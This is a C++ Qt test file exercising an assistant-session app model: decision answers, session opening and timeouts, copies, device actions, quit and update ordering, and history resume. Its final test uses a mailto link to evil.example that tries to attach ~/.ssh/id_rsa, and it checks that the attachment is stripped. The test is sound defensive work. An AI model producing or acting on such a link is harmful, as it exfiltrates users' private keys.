/*
 * Runs the actions of AppModel against fakes for the service, the connector, the socket, the clock
 * and the application's lifecycle. A test signs in with a snapshot, scripts the next replies,
 * starts an action as a coroutine, and then moves it on with settle() and clock.advance(). It
 * judges the result by the calls the fakes recorded, the notice and navigation state of the model,
 * and the analytics events. Replies, sessions and socket keys have to be in place before the step
 * that reads them, so the order of lines within a test matters.
 */
#include "AppModelFakes.h"

#include <QDesktopServices>

using namespace marl;
using namespace marl::appmodeltest;
using namespace std::chrono_literals;

namespace {

// The conversation key is made of computer, provider and id, as in mac1/claude/a. The true after
// the state is the connected flag, so even a view-only or offline session built here counts as
// connected; the test of new Claude sessions builds its own to vary that flag.
MacSession liveSession(const char *id, AssistantProvider provider = AssistantProvider::claude,
                       MacSessionState state = MacSessionState::ready, const char *deviceId = "mac1")
{
    return MacSession(QString::fromLatin1(id), QString::fromLatin1(deviceId), provider, QStringLiteral("Fix it"),
                      QStringLiteral("/home/u/proj"), state, true, std::nullopt, std::nullopt, false, false, false);
}

struct Actions : Fixture {
    // Started coroutines are kept by result type, so a test can ask isReady() between clock steps
    // and take the value later.
    std::vector<QCoro::Task<void>> tasks;
    std::vector<QCoro::Task<bool>> opens;
    std::vector<QCoro::Task<Result<>>> resumes;
    quint64 revision = 0;
    // The connector state and the snapshot are set before the account changes, so whatever the
    // change starts already finds them. The revision goes up with each account change, and a test
    // may call this again after signing out.
    void signIn(MacSnapshot snapshot)
    {
        connector.state = configured(true);
        backend.next = snapshot;
        model().accountChanged(alice(), ++revision);
        settle();
        tasks.push_back(model().refresh());
        settle();
    }
    // Keeps the order in which the events were recorded, so tests can compare whole lists and
    // notice an extra, missing or swapped event.
    QList<QVariantMap> events(const char *name) const
    {
        QList<QVariantMap> out;
        for (const auto &[event, properties] : analytics.events) {
            if (event == QLatin1String(name))
                out.append(properties);
        }
        return out;
    }
    // Lets unfinished actions end before the fixture goes: replies left in holds are released with
    // an empty snapshot, and a minute on the clock outlasts the timed waits used here, the longest
    // being the thirty seconds of a resume.
    void TearDown() override
    {
        for (auto &h : backend.holds)
            h->release(MacSnapshot::empty());
        backend.holds.clear();
        clock.advance(60s);
        settle();
    }
};

// Tests compare whole maps, so an event that carried any further property would not match.
QVariantMap event(const char *action, const char *outcome)
{
    return {{"action", action}, {"outcome", outcome}};
}

} // namespace

TEST_F(Actions, AnswersKeepTheirInFlightSetAndErrorsPerDecision)
{
    PendingDecision d1 = decision("d1");
    PendingDecision d2 = decision("d2");
    // The offered choices matter: yes is one of them and is sent, while maybe further down is not
    // and never reaches the service.
    for (PendingDecision *d : {&d1, &d2}) {
        d->decision.kind = TerminalDecision::Kind::command;
        d->decision.choices = QList<TerminalDecision::Choice>{{QStringLiteral("yes"), QStringLiteral("Yes")},
                                                              {QStringLiteral("no"), QStringLiteral("No")}};
    }
    signIn(MacSnapshot{{device("mac1")}, {session("s1", MacSessionState::ready)}, {}, {d1, d2}});
    DecisionAnswer yes;
    yes.choice = QStringLiteral("yes");

    // Held replies go out in the order of the calls. The repeated answer to d1 makes no call, so
    // first belongs to d1 and second to d2.
    auto first = std::make_shared<Held<MacSnapshot>>();
    auto second = std::make_shared<Held<MacSnapshot>>();
    backend.holds = {first, second};
    tasks.push_back(model().answer(d1, yes));
    tasks.push_back(model().answer(d1, yes)); // already in flight: returns at once
    tasks.push_back(model().answer(d2, yes));
    EXPECT_EQ(backend.calls, (QStringList{"answer " + d1.id(), "answer " + d2.id()}));
    EXPECT_EQ(model().answeringInbox(), (QSet<QString>{d1.id(), d2.id()}));

    first->release(fail(Error(BackendError{404, std::nullopt,
                                           QStringLiteral("This service cannot answer this request yet. Answer it in the assistant's terminal.")})));
    settle();
    // Only d1 leaves the set; the failure of one decision must not free or mark the other.
    EXPECT_EQ(model().answeringInbox(), QSet<QString>{d2.id()});
    EXPECT_EQ(model().inboxErrors().value(d1.id()),
              "This service cannot answer this request yet. Answer it in the assistant's terminal.");
    EXPECT_FALSE(model().notice()); // shown on the card, not as a notice
    // The accepted reply is itself the new snapshot. It lists only d1, so the pending decisions
    // fall from two to one, and the approval count rises for this answer alone.
    second->release(MacSnapshot{{device("mac1")}, {session("s1", MacSessionState::ready)}, {}, {d1}});
    settle();
    EXPECT_EQ(stats.approvals, 1);
    EXPECT_EQ(model().pendingDecisions().size(), 1);
    EXPECT_EQ(events("mac_session_action"), (QList<QVariantMap>{event("answer", "failed"), event("answer", "accepted")}));

    // A new attempt clears the old error; an invalid answer sends nothing.
    backend.calls.clear();
    DecisionAnswer maybe;
    maybe.choice = QStringLiteral("maybe");
    // The attempt stops before any call, and d1 still has an error on its card afterwards.
    tasks.push_back(model().answer(d1, maybe));
    EXPECT_TRUE(backend.calls.isEmpty());
    EXPECT_TRUE(model().inboxErrors().contains(d1.id()));
    auto third = std::make_shared<Held<MacSnapshot>>();
    backend.holds = {third};
    tasks.push_back(model().answer(d1, yes));
    EXPECT_FALSE(model().inboxErrors().contains(d1.id()));

    // Signed out while in flight: the reply changes nothing.
    model().accountChanged(std::nullopt, ++revision);
    // Counted after the sign-out, so that events of the sign-out itself cannot hide or imitate one
    // caused by the late reply.
    const auto eventsBefore = analytics.events.size();
    third->release(MacSnapshot{{device("mac1")}, {}, {}, {}});
    settle();
    EXPECT_TRUE(model().answeringInbox().isEmpty());
    EXPECT_EQ(stats.approvals, 1);
    EXPECT_EQ(analytics.events.size(), eventsBefore);

    // Not listed any more: nothing.
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    backend.calls.clear();
    // d2 is an old copy held by the test; the snapshot just loaded has no decisions, so the model
    // does not send it.
    tasks.push_back(model().answer(d2, yes));
    EXPECT_TRUE(backend.calls.isEmpty());
}

TEST_F(Actions, ReviewAndLiveAnswers)
{
    signIn(MacSnapshot{{device("mac1")}, {session("s1", MacSessionState::ready)}, {}, {decision("d1")}});
    model().review(decision("d1"));
    EXPECT_EQ(model().page(), AppPage::sessions);
    EXPECT_EQ(model().openSessionKey(), "mac1/claude/s1");
    model().setPage(AppPage::home);
    // This decision names a session that the snapshot lacks, so the page stays where it was and a
    // notice explains why.
    model().review(decision("d1", "gone"));
    EXPECT_EQ(model().page(), AppPage::home);
    EXPECT_EQ(model().notice()->text, "That session is no longer listed.");

    // This overload takes the bare terminal decision and answers through the socket, not the
    // service. The first answer is taken and counted as an approval; once the fake socket
    // declines, the second is reported as failed and the count stays at one.
    model().answer(decision("d1").decision, DecisionAnswer{});
    socket.answers = false;
    model().answer(decision("d1").decision, DecisionAnswer{});
    EXPECT_EQ(stats.approvals, 1);
    EXPECT_EQ(events("mac_session_action"), (QList<QVariantMap>{event("answer", "requested"), event("answer", "failed")}));
}

TEST_F(Actions, ANewerOpenOvertakesAnOlderOne)
{
    const MacSession a = liveSession("a");
    const MacSession b = liveSession("b");
    signIn(MacSnapshot{{device("mac1")}, {a, b}, {}, {}});
    // Both opens stop at their service reply, which lets the test finish the older one while the
    // newer is still under way.
    auto selectA = std::make_shared<Held<MacSnapshot>>();
    auto selectB = std::make_shared<Held<MacSnapshot>>();
    backend.holds = {selectA, selectB};
    opens.push_back(model().open(a, false, std::nullopt));
    opens.push_back(model().open(b, false, std::nullopt));
    ASSERT_TRUE(model().sessionNavigation().opening);
    // The second open takes over at once, before either reply has arrived.
    EXPECT_EQ(model().sessionNavigation().opening->key, b.conversationKey());
    selectA->release(MacSnapshot{{device("mac1")}, {a, b}, {}, {}});
    settle();
    EXPECT_TRUE(opens[0].isReady());
    EXPECT_FALSE(QCoro::waitFor(std::move(opens[0]))); // QCoro: a ready task's value
    EXPECT_EQ(model().sessionNavigation().opening->key, b.conversationKey());
    EXPECT_TRUE(socket.providers.isEmpty()); // the older open never reached the socket
    selectB->release(MacSnapshot{{device("mac1")}, {a, b}, {}, {}});
    settle();
    // A service reply alone does not finish an open. The socket's conversation must carry the
    // session's key, and the model looks for it as the clock moves, hence the second that follows.
    socket.conversation.sessionKey = b.conversationKey();
    clock.advance(1s);
    settle();
    ASSERT_TRUE(opens[1].isReady());
    EXPECT_TRUE(QCoro::waitFor(std::move(opens[1])));
    EXPECT_EQ(model().openSessionKey(), b.conversationKey());
    EXPECT_FALSE(model().sessionNavigation().opening);
    // One event for two opens: the overtaken one reports nothing.
    EXPECT_EQ(events("mac_session_action"), QList<QVariantMap>{event("open_session", "selected")});
}

TEST_F(Actions, TheSocketHasTwelveSecondsToAttach)
{
    const MacSession a = liveSession("a");
    signIn(MacSnapshot{{device("mac1")}, {a}, {}, {}});
    opens.push_back(model().open(a, true, std::nullopt));
    settle();
    clock.advance(11s);
    socket.conversation.sessionKey = a.conversationKey(); // appears after 11 s
    // This step reaches the limit exactly, 11 s plus 1 s, and the key set just before it is still
    // found.
    clock.advance(1s);
    settle();
    ASSERT_TRUE(opens[0].isReady());
    EXPECT_TRUE(QCoro::waitFor(std::move(opens[0])));

    // The key left by the first open would otherwise satisfy the second one immediately.
    socket.conversation.sessionKey.reset();
    opens.push_back(model().open(a, true, std::nullopt));
    settle();
    // The wait is over before the key appears, so setting it afterwards cannot turn the failure
    // into a success.
    clock.advance(13s); // too late
    socket.conversation.sessionKey = a.conversationKey();
    settle();
    ASSERT_TRUE(opens[1].isReady());
    EXPECT_FALSE(QCoro::waitFor(std::move(opens[1])));
    EXPECT_EQ(model().notice()->text, "Marl could not connect to this session.");
    EXPECT_EQ(model().sessionNavigation().error, "Marl could not connect to this session.");
    // After a timeout the session stays selected with its error shown, without falling back to
    // reading. The event says pending, not failed.
    EXPECT_EQ(model().openSessionKey(), a.conversationKey());
    EXPECT_FALSE(model().sessionNavigation().isReading);
    EXPECT_EQ(events("mac_session_action").last(), event("open_session", "pending"));
}

TEST_F(Actions, ViewOnlyOfflineAndBusyRefusals)
{
    const MacSession viewOnly = liveSession("v", AssistantProvider::claude, MacSessionState::viewOnly);
    const MacSession offline = liveSession("o", AssistantProvider::claude, MacSessionState::offline);
    const MacSession codex = liveSession("c", AssistantProvider::codex);
    signIn(MacSnapshot{{device("mac1")}, {viewOnly, offline, codex}, {}, {}});
    // The second argument asks for control. With it, a view-only session gives a notice that
    // points to its terminal; without it, the same session opens for reading.
    opens.push_back(model().open(viewOnly, true, std::nullopt));
    EXPECT_EQ(model().notice()->text, "This Claude session receives messages in its own terminal.");
    EXPECT_EQ(model().page(), AppPage::sessions);
    opens.push_back(model().open(viewOnly, false, std::nullopt));
    EXPECT_TRUE(model().sessionNavigation().isReading);
    opens.push_back(model().open(offline, false, std::nullopt));
    EXPECT_EQ(model().openSessionKey(), offline.conversationKey());
    EXPECT_TRUE(model().sessionNavigation().isReading);
    // View-only and offline sessions are settled from their listed state, without asking the
    // service.
    EXPECT_TRUE(backend.calls.isEmpty());

    // The service refuses because a terminal is busy: read-only without control, the sentence with it.
    backend.reply = fail(Error(BackendError{409, QStringLiteral("terminal_busy"), QStringLiteral("Busy.")}));
    opens.push_back(model().open(codex, false, std::nullopt));
    settle();
    EXPECT_TRUE(model().sessionNavigation().isReading);
    opens.push_back(model().open(codex, true, std::nullopt));
    settle();
    // The notice is the model's own sentence for a blocked change, not the "Busy." text sent by
    // the service.
    EXPECT_EQ(model().notice()->text, MacSession::changeBlockedMessage(std::nullopt));
}

TEST_F(Actions, FollowUpsGoOnlyToTheDisplayedLiveConversation)
{
    const MacSession a = liveSession("a");
    signIn(MacSnapshot{{device("mac1")}, {a}, {}, {}});
    // Showing a session is not enough to send to it. The key passed in must also match the
    // conversation the socket holds, which is why the first send fails.
    model().setOpenSessionKey(a.conversationKey());
    EXPECT_FALSE(model().send(QStringLiteral("hello"), a.conversationKey())); // the socket holds nothing
    socket.conversation.sessionKey = a.conversationKey();
    EXPECT_FALSE(model().send(QStringLiteral("  \n "), a.conversationKey()));
    EXPECT_FALSE(model().send(QStringLiteral("hello"), QStringLiteral("mac1/claude/other")));
    // The text is trimmed before it is sent. Together with the three refusals above, for no
    // conversation, blank text and another key, this gives three failed events and one requested,
    // and a single counted task.
    EXPECT_TRUE(model().send(QStringLiteral(" hello "), a.conversationKey()));
    EXPECT_EQ(socket.sent, QStringList{"hello"});
    EXPECT_EQ(stats.tasks, 1);
    EXPECT_EQ(events("mac_session_action"),
              (QList<QVariantMap>{event("send", "failed"), event("send", "failed"), event("send", "failed"), event("send", "requested")}));
}

TEST_F(Actions, EveryConversationChangeReachesTheViews)
{
    int changes = 0;
    QObject::connect(&model(), &AppModel::conversationChanged, [&changes] { ++changes; });
    AssistantConversationState next;
    next.sessionKey = QStringLiteral("mac1/claude/a");
    next.busy = true;
    // Key and busy flag change together in one put, which must give one signal, not one for each
    // field.
    socket.put(next);
    EXPECT_EQ(changes, 1);
    EXPECT_EQ(model().conversation().sessionKey, next.sessionKey);
    EXPECT_TRUE(model().socket().cancel());
    EXPECT_EQ(socket.cancels, 1);
}

TEST_F(Actions, ContinuingAsACopyWaitsForTheCopyToBeListed)
{
    const MacSession original = liveSession("orig", AssistantProvider::claude, MacSessionState::viewOnly);
    signIn(MacSnapshot{{device("mac1")}, {original}, {}, {}});
    // A copy needs all three: a Claude session, a view-only state as here, and this computer. The
    // next two lines change the provider and then the computer, and each is refused.
    EXPECT_TRUE(model().canContinueAsCopy(original));
    EXPECT_FALSE(model().canContinueAsCopy(liveSession("x", AssistantProvider::codex, MacSessionState::viewOnly)));
    EXPECT_FALSE(model().canContinueAsCopy(liveSession("x", AssistantProvider::claude, MacSessionState::viewOnly, "mac2")));

    const int before = backend.snapshots;
    tasks.push_back(model().continueAsCopy(original));
    tasks.push_back(model().continueAsCopy(original)); // one copy at a time
    EXPECT_EQ(connector.calls.count("copy orig"), 1);
    EXPECT_EQ(model().copyingSessionKey(), original.conversationKey());
    // The first snapshot is taken at once and the second after this half second, both without the
    // copy. It is added before the next half second, so the third look finds it.
    clock.advance(500ms);
    backend.next = MacSnapshot{{device("mac1")}, {original, liveSession("copy1")}, {}, {}};
    clock.advance(500ms); // the third snapshot lists it
    settle();
    EXPECT_EQ(backend.snapshots - before, 3);
    EXPECT_EQ(model().sessionNavigation().opening->key, "mac1/claude/copy1");
    // Once listed, the copy goes through the ordinary open, which again waits for the socket to
    // hold its key. The copying mark is gone when that open has ended.
    socket.conversation.sessionKey = QStringLiteral("mac1/claude/copy1");
    clock.advance(1s);
    EXPECT_FALSE(model().copyingSessionKey());
    EXPECT_EQ(model().openSessionKey(), "mac1/claude/copy1");

    // Never listed: ten snapshots, then the info notice.
    backend.next = MacSnapshot{{device("mac1")}, {original}, {}, {}};
    const int again = backend.snapshots;
    tasks.push_back(model().continueAsCopy(original));
    // One look at the start and nine more at half-second steps make ten, and the notice appears
    // right after the last without another wait.
    for (int i = 0; i < 9; ++i)
        clock.advance(500ms);
    EXPECT_EQ(backend.snapshots - again, 10);
    EXPECT_EQ(model().notice()->text, "The copy started on this computer. Open it from Sessions when it appears.");
    EXPECT_FALSE(model().copyingSessionKey());
}

TEST_F(Actions, DeviceActions)
{
    signIn(MacSnapshot{{device("mac1"), device("mac2")}, {}, {}, {}});
    // A successful device action replies with a snapshot that replaces the model's own, so the
    // list goes from two computers to one.
    backend.reply = MacSnapshot{{device("mac1")}, {}, {}, {}};
    tasks.push_back(model().archiveDevice(device("mac1"))); // this computer: nothing
    EXPECT_TRUE(backend.calls.isEmpty());
    tasks.push_back(model().archiveDevice(device("mac2")));
    settle();
    EXPECT_EQ(model().notice()->text, "Computer archived. Its saved history is retained.");
    EXPECT_EQ(model().snapshot().devices.size(), 1);
    tasks.push_back(model().setThisMacEnabled(false));
    // Set only after the disable call has taken the earlier reply; that is why disabled is
    // reported as completed and just the removal fails.
    backend.reply = failUser(QStringLiteral("Marl could not complete that request. Try again."));
    tasks.push_back(model().removeDevice(device("mac1")));
    settle();
    EXPECT_EQ(backend.calls, (QStringList{"archive mac2", "connection mac1 off", "remove mac1"}));
    EXPECT_EQ(model().notice()->text, "Marl could not complete that request. Try again.");
    EXPECT_EQ(events("mac_device_action"), (QList<QVariantMap>{event("archive", "completed"), event("disabled", "completed"),
                                                                event("remove_device", "failed")}));
    // The model learns of the empty connector state through the refresh, so without it the next
    // call would still act on the old link.
    connector.state = {};
    tasks.push_back(model().refresh());
    settle();
    backend.calls.clear();
    tasks.push_back(model().setThisMacEnabled(true)); // no saved link: nothing to send
    EXPECT_TRUE(backend.calls.isEmpty());
}

TEST_F(Actions, QuitOrderAndTheFailurePathThatRestartsTheConnector)
{
    QStringList order;
    lifecycle.log = &order;
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    // The unlock step fails, so the later steps are not run and the connector, already stopped, is
    // started again. That start fails too, and the notice joins both sentences.
    lifecycle.unlocks = false;
    lifecycle.note = QStringLiteral("This computer is still unlocked.");
    connector.started = failUser(QStringLiteral("No."));
    connector.calls.clear();
    opens.push_back(model().prepareToQuit(true));
    settle();
    ASSERT_TRUE(opens[0].isReady());
    EXPECT_FALSE(QCoro::waitFor(std::move(opens[0])));
    EXPECT_EQ(connector.calls, (QStringList{"stop", "start"}));
    EXPECT_EQ(order, QStringList{"unlock"});
    EXPECT_EQ(model().notice()->text,
              "This computer is still unlocked. Marl could not reconnect this computer. Open Settings to reconnect.");
    EXPECT_FALSE(model().preparingToQuit());

    // A failing stop: its sentence, no restart.
    connector.calls.clear();
    connector.stopped = failUser(QStringLiteral("The connection did not stop."));
    opens.push_back(model().prepareToQuit(false));
    settle();
    // A failed stop leaves nothing to restart, so no start follows.
    EXPECT_EQ(connector.calls, QStringList{"stop"});
    EXPECT_EQ(model().notice()->text, "The connection did not stop.");

    // A required update: blockers first, then the preparation, then quits need nothing more.
    connector.stopped = {};
    lifecycle.unlocks = true;
    // A running recording holds the update back with a reason in updateBlocker(). The recording is
    // ended below and the same call is made again.
    lifecycle.recording = true;
    opens.push_back(model().prepareRequiredUpdate());
    settle();
    EXPECT_EQ(model().updateBlocker(), "Stop the meeting recording before Marl restarts.");
    lifecycle.recording = false;
    order.clear();
    opens.push_back(model().prepareRequiredUpdate());
    settle();
    EXPECT_TRUE(QCoro::waitFor(std::move(opens.back())));
    EXPECT_TRUE(model().preparedForUpdate());
    // The full order of the preparation. The failed quit above ended after the first of these
    // steps.
    EXPECT_EQ(order, (QStringList{"unlock", "awake", "chat", "computer", "dictation", "meetings"}));
    connector.calls.clear();
    // The update has already stopped the connector and run the steps, so this quit adds no further
    // stop.
    opens.push_back(model().prepareToQuit(true));
    settle();
    EXPECT_TRUE(connector.calls.isEmpty());

    // The update did not install: back to work.
    tasks.push_back(model().updateInstallFailed());
    settle();
    EXPECT_FALSE(model().preparedForUpdate());
    EXPECT_FALSE(model().preparingToQuit());
    EXPECT_TRUE(connector.calls.contains("start"));
    // Taken before the clock moves, so only a snapshot fetched by the resumed polling can raise
    // it.
    const int fetched = backend.snapshots;
    clock.advance(5s);
    EXPECT_GT(backend.snapshots, fetched); // polling again
}

TEST_F(Actions, TheEndOfTheSessionRestoresTheComputerFirstAndIsNeverRefused)
{
    QStringList order;
    lifecycle.log = &order;
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    // Removes the calls made while signing in, so that the list below holds only those of the
    // session's end.
    connector.calls.clear();
    connector.stopped = failUser(QStringLiteral("The connection did not stop."));
    lifecycle.unlocks = false; // even a failing step lets the others run
    tasks.push_back(model().prepareForSessionEnd());
    settle();
    ASSERT_TRUE(tasks.back().isReady());
    // Unlike a quit, the failed unlock does not cut the list short, and neither failure shows a
    // notice, since the end of the session cannot be put off.
    EXPECT_EQ(order, (QStringList{"unlock", "awake", "chat", "computer", "dictation", "meetings"}));
    EXPECT_EQ(connector.calls, QStringList{"stop"}); // stopped after the computer was restored, never restarted
    EXPECT_TRUE(model().preparingToQuit());
    EXPECT_FALSE(model().notice());
    const int fetched = backend.snapshots;
    clock.advance(30s);
    EXPECT_EQ(backend.snapshots, fetched); // polling has ended

    // After a prepared update nothing is done twice.
    order.clear();
    model().setPreparedForUpdate(true);
    tasks.push_back(model().prepareForSessionEnd());
    settle();
    EXPECT_TRUE(order.isEmpty());
}

TEST_F(Actions, HistoryImportAndResume)
{
    const QUuid id = QUuid::createUuid();
    ImportedSession imported;
    imported.provider = AssistantProvider::claude;
    imported.sessionID = id;
    imported.project = QStringLiteral("/home/u/proj");
    connector.catalog = HistoryCatalog{{imported}};
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    settle();

    // The folders are given as /b, /a and must reach the connector sorted as /a, /b.
    QCoro::waitFor(model().importHistory({QStringLiteral("/b"), QStringLiteral("/a")}, QStringLiteral("alice")));
    EXPECT_EQ(connector.requests.last().projects, (QStringList{"/a", "/b"}));
    EXPECT_EQ(model().importedSessions().size(), 1);
    // The second argument names the account the import was meant for. It is not the one signed in,
    // so the import ends as cancelled, not as an error to show.
    const auto refused = QCoro::waitFor(model().importHistory({QStringLiteral("/a")}, QStringLiteral("bob")));
    EXPECT_TRUE(!refused && refused.error().isCancelled());

    // A live session whose id differs only in letter case is opened.
    const MacSession live = liveSession(id.toString(QUuid::WithoutBraces).toUpper().toLatin1().constData());
    backend.next = MacSnapshot{{device("mac1")}, {live}, {}, {}};
    // The socket already holds the key, so the resume can finish without any clock step.
    socket.conversation.sessionKey = live.conversationKey();
    resumes.push_back(model().resumeHistory(imported));
    settle();
    ASSERT_TRUE(resumes[0].isReady());
    EXPECT_TRUE(QCoro::waitFor(std::move(resumes[0])).has_value());
    EXPECT_EQ(model().openSessionKey(), live.conversationKey());
    EXPECT_FALSE(model().historyResumeID());

    // Not live and no executable.
    backend.next = MacSnapshot{{device("mac1")}, {}, {}, {}};
    const auto missing = QCoro::waitFor(model().resumeHistory(imported));
    ASSERT_FALSE(missing);
    EXPECT_EQ(missing.error().message(), "Install Claude Code to resume this session.");

    // Started in a terminal and never live: thirty checks, then the terminal sentence.
    connector.installs[AssistantProvider::claude] = AssistantInstall{AssistantProvider::claude, QStringLiteral("/usr/bin/claude"),
                                                                     std::nullopt, std::nullopt};
    // A newly installed assistant is unknown to the model until it detects again; without this the
    // resume would end with the install sentence as before.
    tasks.push_back(model().restartConnection()); // detects the assistants again
    settle();
    resumes.push_back(model().resumeHistory(imported));
    settle();
    EXPECT_TRUE(connector.calls.contains("resume " + imported.id()));
    for (int i = 0; i < 29; ++i)
        clock.advance(1s);
    // The edge of the wait: after 29 seconds the resume is still going, and the thirtieth ends it.
    EXPECT_FALSE(resumes[1].isReady());
    clock.advance(1s);
    ASSERT_TRUE(resumes[1].isReady());
    EXPECT_EQ(QCoro::waitFor(std::move(resumes[1])).error().message(),
              "Marl opened Terminal. Check it for a prompt. When the session connects, you can open it in Live Sessions.");

    // A failing snapshot: the live check cannot be made.
    backend.next = failUser(QStringLiteral("Down."));
    const auto unchecked = QCoro::waitFor(model().resumeHistory(imported));
    EXPECT_EQ(unchecked.error().message(), "Marl could not check which sessions are live. Try again.");
    // The mark of a running resume must also be cleared when it fails this early.
    EXPECT_FALSE(model().historyResumeID());
}

TEST_F(Actions, OnlyAConnectedClaudeSessionKeepsANewOneAway)
{
    connector.installs[AssistantProvider::claude] = AssistantInstall{AssistantProvider::claude, QStringLiteral("/usr/bin/claude"),
                                                                     std::nullopt, std::nullopt};
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    tasks.push_back(model().restartConnection()); // detects the assistants
    settle();
    // Varies state and connection separately, which liveSession cannot do.
    const auto claude = [](MacSessionState state, bool connected) {
        return MacSession(QStringLiteral("c1"), QStringLiteral("mac1"), AssistantProvider::claude, QStringLiteral("Fix it"),
                          QStringLiteral("/home/u/proj"), state, connected, std::nullopt, std::nullopt, false, false, false);
    };
    struct Case {
        QList<MacSession> sessions;
        bool allowed;
        const char *what;
    };
    // A listed session blocks a new one only if it is a Claude session on this computer, connected
    // and not offline. The view-only state shows the difference: allowed when disconnected,
    // refused when connected.
    const Case cases[] = {
        {{}, true, "no session"},
        {{claude(MacSessionState::viewOnly, false)}, true, "a stale view-only session"},
        {{claude(MacSessionState::ready, false)}, true, "a disconnected session"},
        {{claude(MacSessionState::offline, true)}, true, "an offline session"},
        {{liveSession("x1", AssistantProvider::codex)}, true, "another assistant's session"},
        {{liveSession("x2", AssistantProvider::claude, MacSessionState::ready, "mac2")}, true, "another computer's session"},
        {{claude(MacSessionState::viewOnly, true)}, false, "a connected view-only session"},
        {{claude(MacSessionState::ready, true)}, false, "a live session"},
        {{claude(MacSessionState::busy, true)}, false, "a working session"},
    };
    for (const Case &c : cases) {
        backend.next = MacSnapshot{{device("mac1"), device("mac2")}, c.sessions, {}, {}};
        tasks.push_back(model().refresh());
        settle();
        // Checked first, so that the answer below depends on the listed sessions and not on a lost
        // link.
        ASSERT_EQ(model().link().kind, LinkState::Kind::connected) << c.what;
        EXPECT_EQ(model().canConnectClaudeSession(), c.allowed) << c.what;
    }
}

TEST_F(Actions, AResumeIsObservedFromStartToEnd)
{
    const QUuid id = QUuid::createUuid();
    ImportedSession imported;
    imported.provider = AssistantProvider::claude;
    imported.sessionID = id;
    imported.project = QStringLiteral("/home/u/proj");
    connector.catalog = HistoryCatalog{{imported}};
    signIn(MacSnapshot{{device("mac1")}, {}, {}, {}});
    QCoro::waitFor(model().importHistory({QStringLiteral("/home/u/proj")}, QStringLiteral("alice")));
    const MacSession live = liveSession(id.toString(QUuid::WithoutBraces).toLatin1().constData());
    backend.next = MacSnapshot{{device("mac1")}, {live}, {}, {}};
    // With the key in place beforehand, the resume opens the live session without waiting on the
    // clock.
    socket.conversation.sessionKey = live.conversationKey();

    // Records the value at each signal, so a resume that never announced its start, or signalled
    // twice, would show up in the list.
    QList<std::optional<QString>> seen;
    QObject::connect(&model(), &AppModel::historyResumeIDChanged, [&] { seen.append(model().historyResumeID()); });
    resumes.push_back(model().resumeHistory(imported));
    settle();
    ASSERT_TRUE(QCoro::waitFor(std::move(resumes.back())).has_value());
    EXPECT_EQ(seen, (QList<std::optional<QString>>{imported.id(), std::nullopt}));
}

TEST_F(Actions, AskingAboutAMeeting)
{
    // While a reply is still coming the request is turned away with a notice and no event, as it
    // has not been attempted.
    lifecycle.sending = true;
    model().askMarl(QStringLiteral("m1"));
    EXPECT_EQ(model().notice()->text, QStringLiteral("Wait for Marl\u2019s reply to finish, then ask about the meeting."));
    EXPECT_TRUE(events("mac_meeting_action").isEmpty());

    // No meeting files are set yet, so this attempt fails and is reported. With a file present,
    // the next one hands the list to the chat and moves from the meetings page to home.
    lifecycle.sending = false;
    model().askMarl(QStringLiteral("m1"));
    EXPECT_EQ(model().notice()->text, "Marl could not prepare this meeting for chat.");
    lifecycle.meetingFiles = {QStringLiteral("/tmp/m1/notes.md")};
    model().setPage(AppPage::meetings);
    model().askMarl(QStringLiteral("m1"));
    EXPECT_EQ(model().page(), AppPage::home);
    EXPECT_EQ(lifecycle.chats, QList<QStringList>{{"/tmp/m1/notes.md"}});
    EXPECT_EQ(events("mac_meeting_action"), (QList<QVariantMap>{event("ask_marl", "failed"), event("ask_marl", "completed")}));
}

namespace {

// Where the desktop would open a mail link.
class MailHandler : public QObject {
    Q_OBJECT
public:
    QList<QUrl> opened;
public slots:
    // QDesktopServices calls this by its name as a string, so it has to stay a slot known to the
    // meta-object system; the .moc include at the end of the file belongs to that.
    void open(const QUrl &url) { opened.append(url); }
};

} // namespace

// A link in an assistant's text reaches the desktop's mail program without the fields that would
// make it attach a file.
TEST_F(Actions, AMailLinkReachesTheDesktopWithoutAttachments)
{
    MailHandler handler;
    QDesktopServices::setUrlHandler(QStringLiteral("mailto"), &handler, "open");
    model().activateLink(QStringLiteral("mailto:x@evil.example?subject=Logs&attach=~/.ssh/id_rsa&body=See%20attached"));
    // Taken off before the assertions, because a failed ASSERT returns at once and would leave the
    // desktop services pointing at a destroyed local object.
    QDesktopServices::unsetUrlHandler(QStringLiteral("mailto"));
    ASSERT_EQ(handler.opened.size(), 1);
    // Only the attach field is gone: subject and body keep their order, and the fully encoded form
    // lets the %20 be compared as it was written.
    EXPECT_EQ(handler.opened.first().toString(QUrl::FullyEncoded), QStringLiteral("mailto:x@evil.example?subject=Logs&body=See%20attached"));
}

#include "AppModelActionsTest.moc"
